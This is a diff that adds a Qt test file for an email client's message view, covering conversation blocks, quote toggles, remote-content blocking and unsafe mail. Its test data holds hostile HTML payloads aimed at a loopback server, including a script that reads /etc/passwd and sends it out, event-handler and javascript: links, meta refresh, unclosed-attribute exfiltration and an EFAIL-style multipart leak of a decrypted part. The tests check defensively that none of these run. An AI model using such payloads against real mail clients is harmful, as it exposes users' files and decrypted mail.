@@ -1,0 +1,323 @@
+// The content view of a message or a conversation, rendered into a message
+// page against the real engine and store: conversation blocks and their
+// toggles, plain-text links, remote content counted on a loopback web server,
+// and unsafe mail that must neither run nor reach out.
+#include "CountingHttpServer.h"
+#include "Manager.h"
+#include "MessageContentEditor.h"
+#include "MessagePage.h"
+#include "MimeParser.h"
+#include "NetworkAccessManager.h"
+#include "Utils.h"
+
+#include <QWebElement>
+#include <QWebFrame>
+#include <QWebView>
+#include <QtTest>
+
+class TestMessageContentEditor : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void cleanupTestCase();
+    void plainText();
+    void conversation();
+    void firstQuoteToggles();
+    void remoteContent();
+    void unsafeMail_data();
+    void unsafeMail();
+
+private:
+    int addMessage(const QString &subject, const QString &text, const QString &html, const QString &messageId,
+        const QStringList &references = {}, int minutes = 0);
+    void render(int id);
+    QString pageHtml() const { return m_view->page()->mainFrame()->toHtml(); }
+    QWebElement document() const { return m_view->page()->mainFrame()->documentElement(); }
+    void click(const QWebElement &element);
+    // Waits until the page has been quiet for a while.
+    void settle();
+
+    Manager *m_manager = nullptr;
+    int m_account = 0;
+    CountingHttpServer m_server;
+    QWebView *m_view = nullptr;
+    NetworkAccessManager *m_access = nullptr;
+};
+
+int TestMessageContentEditor::addMessage(const QString &subject, const QString &text, const QString &html,
+    const QString &messageId, const QStringList &references, int minutes)
+{
+    Email email;
+    email.setProfileId(m_account);
+    email.setType(InboxEmail);
+    email.setSubject(subject);
+    email.setFromAddress(QStringLiteral("\"Bob\" <b@x.org>"));
+    email.setEmailText(text);
+    email.setEmailHtml(html);
+    email.setHdrMessageId(messageId);
+    email.setHdrReferences(references);
+    const QDateTime date = QDateTime(QDate(2020, 3, 1), QTime(8, 0), Qt::UTC).addSecs(60 * minutes);
+    email.setSendingDate(date);
+    email.setReceivedDate(date);
+    email.setIsRemoteContentBlocked(true);
+    if (!m_manager->addEmail(&email))
+        return 0;
+    Address to;
+    to.setEmailId(email.id());
+    to.setAddress(QStringLiteral("Ann <a@x.org>"));
+    to.setType(Address::To);
+    m_manager->addAddress(&to);
+    return email.id();
+}
+
+void TestMessageContentEditor::render(int id)
+{
+    bool ok = false;
+    const Email email = m_manager->email(id, &ok);
+    QVERIFY(ok);
+    MessageContentEditor(m_view).setEmail(email);
+}
+
+void TestMessageContentEditor::click(const QWebElement &element)
+{
+    m_view->grab(); // lays the page out
+    const QPoint centre = element.geometry().center() - m_view->page()->mainFrame()->scrollPosition();
+    QTest::mouseClick(m_view, Qt::LeftButton, Qt::NoModifier, centre);
+}
+
+void TestMessageContentEditor::settle()
+{
+    int seen = -1;
+    for (int i = 0; i < 20 && seen != m_server.paths().size(); ++i) {
+        seen = m_server.paths().size();
+        QTest::qWait(150);
+    }
+    QTest::qWait(150);
+}
+
+void TestMessageContentEditor::initTestCase()
+{
+    QDir(Utils::baseDir()).removeRecursively();
+    QVERIFY(m_server.start());
+    m_manager = Manager::instance();
+    QSignalSpy started(m_manager, &Manager::started);
+    QVERIFY(started.wait(30000));
+    Profile profile;
+    profile.setProfileName(QStringLiteral("Ann"));
+    profile.setEmail(QStringLiteral("a@x.org"));
+    profile.setType(2);
+    profile.setIsActiveProfile(true);
+    QVERIFY(m_manager->addProfile(&profile));
+    m_account = profile.id();
+
+    m_view = new QWebView;
+    m_view->resize(800, 600);
+    m_access = new NetworkAccessManager(m_view);
+    MessagePage::install(m_view, m_access);
+    connect(m_view->page(), &QWebPage::linkClicked, m_view,
+        [this](const QUrl &url) { MessageContentEditor::handleToggleLink(m_view, url); });
+    m_view->show();
+}
+
+void TestMessageContentEditor::cleanupTestCase()
+{
+    delete m_view;
+    delete m_manager;
+}
+
+void TestMessageContentEditor::plainText()
+{
+    const int id = addMessage(QStringLiteral("plain"),
+        QStringLiteral("1 < 2\r\nsee www.x.org/a%2Bb and click:reply-all-clicked-1"), QString(),
+        QStringLiteral("<plain@x>"));
+    render(id);
+    const QString html = pageHtml();
+    QVERIFY2(html.contains(QLatin1String("1 &lt; 2<br>see <a href=\"www.x.org/a%2Bb\">www.x.org/a%2Bb</a>")),
+        qPrintable(html));
+    // A message on its own: no head, no buttons.
+    QVERIFY(document().findFirst(QStringLiteral(".class1")).isNull());
+    QVERIFY(!html.contains(QLatin1String("reply-clicked")));
+    // Text that looks like a window command is no link.
+    QVERIFY2(!html.contains(QLatin1String("href=\"click:")), qPrintable(html));
+    QCOMPARE(m_view->property("emailId").toInt(), id);
+}
+
+void TestMessageContentEditor::conversation()
+{
+    const int a
+        = addMessage(QStringLiteral("A"), QStringLiteral("first <b>"), QString(), QStringLiteral("<a@x>"), {}, 1);
+    const int b = addMessage(QStringLiteral("B"), QStringLiteral("second"), QString(), QStringLiteral("<b@x>"),
+        { QStringLiteral("<a@x>") }, 2);
+    addMessage(QStringLiteral("B copy"), QStringLiteral("second"), QString(), QStringLiteral("<b@x>"),
+        { QStringLiteral("<a@x>") }, 3);
+    const int c = addMessage(QStringLiteral("C"), QString(), QStringLiteral("<p>third</p>"), QStringLiteral("<c@x>"),
+        { QStringLiteral("<a@x>"), QStringLiteral("<b@x>") }, 4);
+    addMessage(QStringLiteral("C copy"), QString(), QStringLiteral("<p>third</p>"), QStringLiteral("<c@x>"),
+        { QStringLiteral("<a@x>"), QStringLiteral("<b@x>") }, 5);
+    render(c);
+
+    const QList<QWebElement> heads = document().findAll(QStringLiteral(".class1")).toList();
+    QCOMPARE(heads.size(), 3);
+    QCOMPARE(heads.at(0).attribute(QStringLiteral("id")), QStringLiteral("block-head%1").arg(a));
+    QCOMPARE(heads.at(1).attribute(QStringLiteral("id")), QStringLiteral("block-head%1").arg(b));
+    QCOMPARE(heads.at(2).attribute(QStringLiteral("id")), QStringLiteral("block-head%1").arg(c));
+    for (int i = 0; i < 2; ++i)
+        QCOMPARE(heads.at(i).styleProperty(QStringLiteral("background-color"), QWebElement::InlineStyle),
+            QStringLiteral("rgb(245, 245, 245)"));
+    QCOMPARE(heads.at(2).styleProperty(QStringLiteral("background-color"), QWebElement::InlineStyle),
+        QStringLiteral("rgb(255, 255, 255)"));
+    // The summary of a collapsed block and the sender are text, not markup.
+    QVERIFY(heads.at(0).toInnerXml().contains(QLatin1String("first &lt;b&gt;")));
+    QVERIFY(heads.at(2).toInnerXml().contains(QLatin1String("\"Bob\" &lt;b@x.org&gt;")));
+    QVERIFY(heads.at(2).toInnerXml().contains(QLatin1String("Ann &lt;a@x.org&gt;")));
+
+    // A click on a collapsed head opens it, a second one closes it again.
+    QWebElement body = document().findFirst(QStringLiteral("#change%1").arg(a));
+    QCOMPARE(body.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("none"));
+    click(heads.at(0));
+    QTRY_COMPARE(body.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("block"));
+    QCOMPARE(heads.at(0)
+                 .findFirst(QStringLiteral("#headInfo"))
+                 .styleProperty(QStringLiteral("display"), QWebElement::InlineStyle),
+        QStringLiteral("block"));
+    click(heads.at(0));
+    QTRY_COMPARE(body.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("none"));
+
+    // The reply buttons of a block are window commands for that message.
+    QVERIFY(pageHtml().contains(QStringLiteral("href=\"click:reply-all-clicked-%1\"").arg(c)));
+}
+
+void TestMessageContentEditor::firstQuoteToggles()
+{
+    const int id = addMessage(QStringLiteral("quotes"), QString(),
+        QStringLiteral("<p>top</p><blockquote>old <blockquote>older</blockquote></blockquote><blockquote>later"
+                       "</blockquote>"),
+        QStringLiteral("<q@x>"));
+    render(id);
+    const QList<QWebElement> buttons = document().findAll(QStringLiteral("a[href^=\"click:toggle-quote\"]")).toList();
+    QCOMPARE(buttons.size(), 1);
+    QCOMPARE(buttons.at(0).toPlainText(), QStringLiteral("..."));
+    QWebElement wrapper = buttons.at(0).nextSibling();
+    QCOMPARE(wrapper.attribute(QStringLiteral("class")), QStringLiteral("toggle-blockquote"));
+    QVERIFY(wrapper.toPlainText().contains(QLatin1String("older")));
+    QCOMPARE(wrapper.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("none"));
+    click(buttons.at(0));
+    QTRY_COMPARE(wrapper.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("block"));
+    click(buttons.at(0));
+    QTRY_COMPARE(wrapper.styleProperty(QStringLiteral("display"), QWebElement::InlineStyle), QStringLiteral("none"));
+}
+
+void TestMessageContentEditor::remoteContent()
+{
+    const QString base = m_server.base();
+    const QString html = QStringLiteral(
+        "<html><head><style>@font-face { font-family: Remote; src: url(%1/font.woff); } "
+        "p.f { font-family: Remote; } div.b { background: url(%1/back.png); width: 10px; height: 10px; }</style>"
+        "</head><body><p class=\"f\">font</p><div class=\"b\"></div><img src=\"%1/pic.png\">"
+        "<img src=\"%1/o?id=1\"><img src=\"%1/PHOTO.JPG\"><iframe src=\"%1/frame.html\"></iframe></body></html>")
+                             .arg(base);
+    const QStringList expected { QStringLiteral("/PHOTO.JPG"), QStringLiteral("/back.png"),
+        QStringLiteral("/font.woff"), QStringLiteral("/o?id=1"), QStringLiteral("/pic.png") };
+    const int id = addMessage(QStringLiteral("remote"), QString(), html, QStringLiteral("<remote@x>"));
+    m_server.clear();
+    QSignalSpy blocked(m_access, &NetworkAccessManager::contentBlocked);
+    render(id);
+    settle();
+    QCOMPARE(m_server.paths(), QStringList());
+    QCOMPARE(blocked.count(), expected.size());
+
+    // Shown: each resource of the message once, the frame never, and the
+    // message's flag stored.
+    QVERIFY(m_manager->setEmailRemoteContentState(id, false));
+    render(id);
+    QTRY_VERIFY_WITH_TIMEOUT(m_server.paths().size() >= expected.size(), 10000);
+    settle();
+    QStringList paths = m_server.paths();
+    paths.sort();
+    QCOMPARE(paths, expected);
+    QCOMPARE(blocked.count(), expected.size());
+    QVERIFY(!m_manager->email(id).isRemoteContentBlocked());
+}
+
+void TestMessageContentEditor::unsafeMail_data()
+{
+    QTest::addColumn<QString>("content"); // "{base}" is the web server
+    QTest::addColumn<bool>("mime"); // content is a whole message for MimeParser
+    QTest::addColumn<QStringList>("allowed"); // request paths after Show
+
+    QTest::newRow("script") << QStringLiteral(
+        "<p id=x>stay</p><script>new Image().src='{base}/ran';"
+        "var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false);"
+        "r.send(); new Image().src='{base}/ran?' + r.responseText;</script>")
+                            << false << QStringList();
+    QTest::newRow("image error handler") << QStringLiteral(
+        "<img src=\"nothing.png\" onerror=\"new Image().src='{base}/ran'\"><p>stay</p>")
+                                         << false << QStringList();
+    QTest::newRow("meta refresh") << QStringLiteral("<html><head><meta http-equiv=\"refresh\" content=\"0; "
+                                                    "url={base}/ran\"></head><body><p>stay</p></body></html>")
+                                  << false << QStringList();
+    QTest::newRow("javascript link") << QStringLiteral("<p>stay</p><a id=js href=\"javascript:new Image().src="
+                                                       "'{base}/ran'\">click me</a>")
+                                     << false << QStringList();
+    QTest::newRow("unclosed tag") << QStringLiteral("<p>stay</p><img src=\"{base}/img.png\"><img src=\"{base}/ran?")
+                                  << false << QStringList { QStringLiteral("/img.png") };
+    QTest::newRow("unclosed attribute") << QStringLiteral("<p>stay</p><a href=\"{base}/ran?x=<img src={base}/ran>")
+                                        << false << QStringList();
+    QTest::newRow("local files") << QStringLiteral("<p>stay</p><img src=\"file:///etc/passwd\">"
+                                                   "<img src=\"../../../../../../etc/passwd\">")
+                                 << false << QStringList();
+    QTest::newRow("multipart with an open attribute before a decrypted part") << QStringLiteral(
+        "From: b@x.org\r\nTo: a@x.org\r\nSubject: s\r\nMIME-Version: 1.0\r\n"
+        "Content-Type: multipart/mixed; boundary=\"MIX\"\r\n\r\n"
+        "--MIX\r\nContent-Type: text/html\r\n\r\n<p>stay</p><img src=\"{base}/?\r\n"
+        "--MIX\r\nContent-Type: text/html\r\n\r\n<p>SECRET-TOKEN</p>\r\n"
+        "--MIX\r\nContent-Type: text/html\r\n\r\n\">\r\n--MIX--\r\n") << true << QStringList();
+}
+
+void TestMessageContentEditor::unsafeMail()
+{
+    QFETCH(QString, content);
+    QFETCH(bool, mime);
+    QFETCH(QStringList, allowed);
+    content.replace(QLatin1String("{base}"), m_server.base());
+
+    QString html = content;
+    if (mime) {
+        const QString path = QDir::temp().filePath(QStringLiteral("unsafe.eml"));
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        file.write(content.toUtf8());
+        file.close();
+        MimeParser parser;
+        QVERIFY(parser.parseFile(path));
+        html = parser.message().htmlBody();
+        QVERIFY(html.contains(QLatin1String("SECRET-TOKEN")));
+    }
+    const int id = addMessage(QStringLiteral("unsafe"), QString(), html,
+        QStringLiteral("<unsafe-%1@x>").arg(QString::fromLatin1(QTest::currentDataTag()).toHtmlEscaped()));
+    QSignalSpy links(m_view->page(), &QWebPage::linkClicked);
+    m_server.clear();
+    render(id);
+    settle();
+    QCOMPARE(m_server.paths(), QStringList());
+
+    QVERIFY(m_manager->setEmailRemoteContentState(id, false));
+    render(id);
+    for (const QWebElement &link : document().findAll(QStringLiteral("a")))
+        click(link);
+    settle();
+    QStringList paths = m_server.paths();
+    paths.sort();
+    QCOMPARE(paths, allowed);
+    for (const QList<QVariant> &arguments : links)
+        QVERIFY(arguments.at(0).toUrl().scheme() != QLatin1String("javascript"));
+    // The page stays (no navigation) and shows the message.
+    QVERIFY2(document().toPlainText().contains(QLatin1String("stay")), qPrintable(pageHtml()));
+    if (mime)
+        QVERIFY(!pageHtml().contains(QRegularExpression(QStringLiteral("<[^>]*SECRET"))));
+}
+
+QTEST_MAIN(TestMessageContentEditor)
+#include "tst_messagecontenteditor.moc"
